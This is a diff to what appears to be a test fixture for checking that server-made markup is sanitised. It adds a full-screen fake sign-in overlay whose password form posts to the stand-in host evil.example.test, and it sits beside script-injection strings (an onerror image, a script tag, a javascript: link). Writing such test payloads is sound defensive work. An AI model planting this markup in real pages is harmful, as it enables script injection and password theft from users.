@@ -10,6 +10,14 @@ import { NOT_DISPLAYED as NOTIFICATION_MEMBERS } from './seed/notifications';
 export const HOSTILE_MARKER = '<img src="x" data-hostile="1" onerror="window.__hostile=(window.__hostile||0)+1">';
 export const HOSTILE_SCRIPT = '<script>window.__hostile=1</script>';
 export const HOSTILE_LINK = '<a href="javascript:window.__hostile=1">more</a>';
+// Server-made markup that would take the screen over if it escaped its box:
+// a look-alike sign-in over the whole screen posting elsewhere, the shell's
+// busy indicator and its own element ids.
+export const HOSTILE_TAKEOVER =
+  '<div data-hostile-takeover style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
+  '<form action="https://evil.example.test/collect" method="post"><input type="password" name="p">' +
+  '<button formaction="https://evil.example.test/collect">Sign in</button></form></div>' +
+  '<div class="spinner"></div><div id="menu"></div><div id="content"></div><button id="btnWFBack">Back</button>';
 
 const NAMED_NOT_DISPLAYED: ReadonlySet<string> = new Set([...ACCOUNT_MEMBERS, ...NOTIFICATION_MEMBERS]);
 
@@ -56,7 +64,7 @@ function hostileText(key: string | undefined, text: string): string {
   const element = ONE_ELEMENT.exec(text);
   if (element) {
     const close = `</${element[1] ?? ''}>`;
-    return `${text.slice(0, -close.length)}${HOSTILE_MARKER}${HOSTILE_SCRIPT}${HOSTILE_LINK}${close}`;
+    return `${text.slice(0, -close.length)}${HOSTILE_MARKER}${HOSTILE_SCRIPT}${HOSTILE_LINK}${HOSTILE_TAKEOVER}${close}`;
   }
   return `${text}${HOSTILE_MARKER}`;
 }
